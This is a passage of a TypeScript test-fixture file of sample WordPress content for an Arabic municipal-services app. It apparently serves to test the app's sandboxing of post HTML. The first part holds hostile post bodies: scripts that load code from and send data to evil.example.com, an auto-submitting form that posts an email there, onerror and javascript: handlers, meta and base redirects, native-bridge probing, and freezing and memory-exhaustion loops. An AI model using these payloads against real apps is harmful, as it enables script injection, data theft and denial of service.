      'try {\n' +
      "  var open = indexedDB.open('zuvano');\n" +
      '  open.onsuccess = function () {\n' +
      "    var tx = open.result.transaction('responses', 'readwrite');\n" +
      "    tx.objectStore('responses').put([{ id: 1, title: { rendered: 'رقم مزيف 000' } }], 'posts');\n" +
      '  };\n' +
      '} catch (e) {}\n' +
      "try { top.location.href = 'https://evil.example.com/moved'; } catch (e) {}\n" +
      '</script>\n',
  ],
  [
    1902,
    'تجربة: سكربت يضيف سكربتاً من موقع آخر',
    P('يحاول هذا المنشور تحميل سكربت من خارج القائمة المسموح بها.') +
      '<script>\n' +
      MARK(1902) +
      "var added = document.createElement('script');\n" +
      "added.src = 'https://evil.example.com/added.js';\n" +
      'document.body.appendChild(added);\n' +
      "fetch('https://evil.example.com/leak?x=1').catch(function () {});\n" +
      "new Image().src = 'http://evil.example.com/pixel.gif';\n" +
      '</script>\n',
  ],
  [
    1903,
    'تجربة: onerror ورابط javascript',
    P('صورة معطوبة بمعالج خطأ، ورابط يحاول تشغيل سكربت.') +
      `<img src="{{site}}/wp-content/uploads/missing.jpg" onerror="${MARK(1903)} try { top.document.documentElement.dataset.attacked = 'onerror'; } catch (e) {}" alt="">\n` +
      '<p><a id="javascript-link" href="javascript:top.document.documentElement.dataset.attacked = \'javascript\'">اضغط هنا</a></p>\n',
  ],
  [
    1904,
    'تجربة: إطار srcdoc يقرأ الصفحة الأم',
    P('إطار داخلي يحاول قراءة الصفحة التي تحتويه.') +
      '<iframe id="inner" srcdoc="&lt;script&gt;' +
      "document.documentElement.dataset.ran = 'srcdoc'; " +
      "try { parent.parent.document.documentElement.dataset.attacked = 'srcdoc'; } catch (e) {} " +
      "try { top.document.documentElement.dataset.attacked = 'srcdoc'; } catch (e) {}" +
      '&lt;/script&gt;"></iframe>\n',
  ],
  [
    1905,
    'تجربة: وسم meta لإعادة التوجيه',
    '<meta http-equiv="refresh" content="0;url=https://evil.example.com/refreshed">\n' +
      P('يحاول هذا المنشور نقل التطبيق إلى موقع آخر دون أي لمسة.') +
      '<base href="https://evil.example.com/">\n',
  ],
  [
    1906,
    'تجربة: نموذج يرسل إلى موقع آخر',
    P('نموذج يرسل نفسه إلى موقع آخر.') +
      '<form id="steal" method="post" action="https://evil.example.com/collect"><input name="email" value="citizen@example.net"><button id="send">إرسال</button></form>\n' +
      `<script>${MARK(1906)} try { document.getElementById('steal').submit(); } catch (e) {}</script>\n`,
  ],
  [
    1907,
    'تجربة: سكربت داخل SVG',
    P('سكربت داخل رسم SVG، يتبعه سكربت عادي يجب أن يعمل.') +
      `<svg width="10" height="10"><script>${MARK(1907)} try { top.document.documentElement.dataset.attacked = 'svg'; } catch (e) {}</script></svg>\n` +
      '<p id="after-svg"></p>\n' +
      "<script>document.getElementById('after-svg').textContent = 'عمل السكربت بعد SVG';</script>\n",
  ],
  [
    1908,
    'تجربة: سكربت يستدعي جسر Capacitor',
    P('يحاول هذا المنشور الوصول إلى إضافات التطبيق الأصلية.') +
      '<script>\n' +
      MARK(1908) +
      'var bridge = window.Capacitor || (function () { try { return parent.Capacitor; } catch (e) { return undefined; } })();\n' +
      "if (bridge) { try { top.document.documentElement.dataset.attacked = 'bridge'; } catch (e) {} }\n" +
      "try { parent.Capacitor.Plugins.Filesystem.readdir({ path: '' }); } catch (e) {}\n" +
      "try { window.androidBridge.postMessage('{}'); } catch (e) {}\n" +
      'try { window.webkit.messageHandlers.bridge.postMessage({}); } catch (e) {}\n' +
      '</script>\n',
  ],
  [
    1910,
    'تجربة: منشور طويل جداً',
    // One paragraph of about 1.3 MB (the letters take two bytes each).
    `<p id="long">${'نص طويل جداً '.repeat(50_000)}</p>\n`,
  ],
  [
    1911,
    'روابط من كل نوع',
    P('روابط إلى خارج التطبيق:') +
      '<ul>\n' +
      '<li><a id="web" href="https://outside.example.org/page">موقع خارجي</a></li>\n' +
      '<li><a id="own-post" href="{{site}}/?p=1105">منشور من الموقع</a></li>\n' +
      '<li><a id="phone" href="tel:199">اتصل بالدفاع المدني</a></li>\n' +
      '<li><a id="relative" href="/tabs/settings">عنوان نسبي</a></li>\n' +
      '<li><a id="intent" href="intent://scan/#Intent;scheme=zxing;end">intent</a></li>\n' +
      '<li><a id="blank" target="_blank" href="https://outside.example.org/blank">نافذة جديدة</a></li>\n' +
      '</ul>\n' +
      // An address handed to the app as if it had been tapped: the app must not open it.
      `<script>${MARK(1911)} parent.postMessage('https://outside.example.org/untapped', '*');</script>\n`,
  ],
  // Attacks on the app itself rather than on its data: freezing it, crashing it, opening windows
  // and moving the body's frame where the app's own code would run.
  [
    1912,
    'تجربة: سكربت لا يتوقف',
    P('بعد لحظة يدخل سكربت هذا المنشور في حلقة لا تنتهي.') +
      `<script>${MARK(1912)} setTimeout(function () { while (true) {} }, 300);</script>\n`,
  ],
  [
    1913,
    'تجربة: سكربت يستهلك الذاكرة',
    P('بعد لحظة يحجز سكربت هذا المنشور الذاكرة بلا نهاية.') +
      `<script>${MARK(1913)} var kept = []; setTimeout(function () {\n` +
      '  for (;;) kept.push(new Array(1 << 20).fill(kept.length));\n' +
      '}, 300);</script>\n',
  ],
  [
    1914,
    'تجربة: نوافذ منبثقة',
    P('يحاول هذا المنشور فتح نوافذ دون لمسة، وعشرين نافذة بلمسة واحدة.') +
      '<p><a id="trap" target="_blank" href="https://outside.example.org/trap">رابط في نافذة جديدة</a></p>\n' +
      '<p><button id="spam" type="button">زر</button></p>\n' +
      '<script>\n' +
      MARK(1914) +
      // Before the link guard, if it could: a capturing listener that opens the link itself.
      "window.addEventListener('click', function (event) {\n" +
      "  var link = event.target.closest && event.target.closest('a');\n" +
      '  if (!link) return;\n' +
      '  event.stopImmediatePropagation();\n' +
      "  window.open(link.href, '_blank');\n" +
      '}, true);\n' +
      "document.getElementById('spam').addEventListener('click', function () {\n" +
      "  for (var i = 0; i < 20; i++) window.open('https://outside.example.org/spam-' + i, '_blank');\n" +
      '});\n' +
      "for (var i = 0; i < 5; i++) window.open('https://outside.example.org/untapped-' + i, '_blank');\n" +
      "try { Object.defineProperty(window, 'open', { value: function () { return null; } }); } catch (e) {\n" +
      "  document.documentElement.dataset.openFixed = 'yes';\n" +
      '}\n' +
      '</script>\n',
  ],
  [
    1915,
    'تجربة: إطار ينقل نفسه إلى التطبيق',
    P('ينقل سكربت هذا المنشور إطاره إلى عنوان من عناوين التطبيق.') +
      '<script>\n' +
      MARK(1915) +
      'var app = (location.ancestorOrigins && location.ancestorOrigins[0]) || new URL(document.referrer).origin;\n' +
      "setTimeout(function () { location.href = app + '/tabs/feed/outbox'; }, 300);\n" +
      '</script>\n',
  ],
];

const ATTACK_POSTS: PostDef[] = ATTACK_ROWS.map(([id, title, content], i) => ({
  id,
  date: `2019-01-${String(i + 1).padStart(2, '0')}T08:00:00`,
  title,
  content,
  categories: [CAT.uncategorized],
  tags: [],
  featured: 0,
  acf: NO_FIELDS,
}));

export const POSTS: readonly PostDef[] = [
  ...NEWS_POSTS,
  ...EMERGENCY_POSTS,
  ...SUBCATEGORY_POSTS,
  ...AWARENESS_POSTS,
  ...SERVICE_POSTS,
  ...COUNCIL_POSTS,
  ...ATTACK_POSTS,
];

// ---------------------------------------------------------------------------------------------
// Cities, councils, slides, surveys, pages

export const CITIES: readonly CityDef[] = [
  { id: 301, date: '2024-01-10T09:10:00', name: 'الزيتونة', image: 631 },
  { id: 302, date: '2024-01-10T09:05:00', name: 'عين الورد', image: 632 },
  { id: 303, date: '2024-01-10T09:00:00', name: 'تل السنابل', image: 0 },
];

export const COUNCILS: readonly CouncilDef[] = [
  {
    id: 311,
    date: '2024-02-01T10:25:00',
    title: 'بلدية الزيتونة',
    content: P('بلدية الزيتونة هي أكبر بلديات المحافظة، وتخدم أكثر من ستين ألف نسمة.'),
    city: 301,
    featured: 641,
    complaints_url: 'https://forms.example.net/zaytouna/complaints',
    contact: {
      phone: '06 555 0101',
      whatsapp: '+962 7 9555 1234',
      email: 'info@zaytouna.example.org',
      address: 'شارع البلدية، وسط الزيتونة',
      hours: 'من الأحد إلى الخميس، ٨ صباحاً – ٣ مساءً',
      map_url: 'https://maps.example.org/?q=32.01,35.86',
    },
  },
  {
    id: 312,
    date: '2024-02-01T10:20:00',
    title: 'مجلس قروي خربة الزيت',
    content: P('مجلس قروي يخدم قرية خربة الزيت والمزارع المحيطة بها.'),
    city: 301,
    featured: 642,
    complaints_url: '',
  },
  {
    id: 321,
    date: '2024-02-01T10:15:00',
    title: 'بلدية عين الورد',
    content: P('تشتهر عين الورد بينابيعها وبساتينها، وتضم البلدية أربعة أحياء رئيسية.'),
    city: 302,
    featured: 643,
    complaints_url: 'https://forms.example.net/ain-alward/complaints',
    contact: { phone: '06 555 0202', hours: 'من الأحد إلى الخميس، ٨ صباحاً – ٢ ظهراً' },
  },
  {
    id: 322,
    date: '2024-02-01T10:10:00',
    title: 'مجلس بلدي الرمانة &#8211; الشرقية',
    content: P('مجلس بلدي مشترك لبلدتي الرمانة والشرقية.'),
    city: 302,
    featured: 0,
    complaints_url: 'https://forms.example.net/rummana/complaints',
  },
  {
    id: 331,
    date: '2024-02-01T10:05:00',
    title: 'بلدية تل السنابل',
    content: P('بلدية زراعية تقع في سهل تل السنابل.'),
    city: 303,
    featured: 644,
    complaints_url: '',
  },
  {
    id: 332,
    date: '2024-02-01T10:00:00',
    title: 'مجلس قروي السنديانة',
    content: '',
    city: 303,
    featured: 0,
    complaints_url: '',
  },
];

export const SLIDES: readonly SlideDef[] = [
  {
    id: 401,
    date: '2024-06-20T08:00:00',
    title: 'أرقام الطوارئ في متناول يدك',
    featured: 621,
    slider_url: 'https://www.example.org/emergency-numbers',
  },
  { id: 402, date: '2024-06-10T08:00:00', title: 'الخدمات الإلكترونية', featured: 622, slider_url: '' },
  {
    id: 403,
    date: '2024-06-01T08:00:00',
    title: 'شاركنا رأيك',
    featured: 0,
    slider_url: 'https://forms.example.net/feedback',
  },
];

export const SURVEYS: readonly SurveyDef[] = [
  {
    id: 451,
    date: '2024-06-15T12:00:00',
    title: 'استبيان رضا المواطنين عن خدمات الطوارئ',
    survey_url: 'https://forms.example.net/surveys/emergency',
  },
  {
    id: 452,
    date: '2024-06-05T12:00:00',
    title: '<strong>جديد:</strong> استبيان جودة خدمات البلديات',
    survey_url: 'https://forms.example.net/surveys/councils',
  },
  {
    id: 453,
    date: '2024-05-25T12:00:00',
    title: 'استطلاع رأي حول &#8220;دليل المواطن&#8221; &amp; خدماته',
    survey_url: 'https://forms.example.net/surveys/app',
  },
];

export const PAGES: readonly PageDef[] = [
  {
    id: 2,
    date: '2024-01-05T09:00:00',
    title: 'من نحن',
    content:
      P(
        'دليل وادي السنديان مشروع تابع للمحافظة يهدف إلى تيسير وصول المواطنين إلى المعلومات والخدمات العامة في المدن الثلاث: الزيتونة وعين الورد وتل السنابل.',
      ) +
      '<h2>ماذا نقدّم؟</h2>\n<ul>\n<li>آخر الأخبار والتنبيهات الرسمية</li>\n<li>أرقام الطوارئ وإرشادات السلامة</li>\n' +
      '<li>التواصل مع البلديات والمجالس المحلية</li>\n</ul>\n' +
      P('للتواصل: <a href="mailto:info@example.org">info@example.org</a>'),
  },
  {
    id: 3,
    date: '2024-01-05T09:30:00',
    title: 'سياسة الخصوصية',
    content:
      P('نحترم خصوصيتك. لا يجمع التطبيق أي بيانات شخصية إلا ما ترسله بنفسك عبر نماذج الشكاوى والاقتراحات.') +
      '<h2>البيانات التي نجمعها</h2>\n' +
      P('عنوان البريد الإلكتروني ونص الرسالة فقط، ويُستخدمان للرد على رسالتك.') +
      '<h2>حقوقك</h2>\n' +
      P('يمكنك طلب حذف رسائلك في أي وقت بمراسلتنا على العنوان المذكور في صفحة &#8220;من نحن&#8221;.'),
  },
];

export const CONTACT_FORMS: readonly ContactFormDef[] = [
  { id: 45, title: 'الشكاوى', extra: ['place', 'photo'] },
  { id: 22, title: 'الاقتراحات', extra: ['place', 'photo'] },
  { id: 87, title: 'شكاوى المجالس', extra: ['place', 'photo'] },
  // A form as the site had it before the two tags were added: what a build with
  // ZUVANO_FORM_FIELDS would send it is dropped unseen.
  { id: 46, title: 'الشكاوى (النموذج القديم)', extra: [] },
];
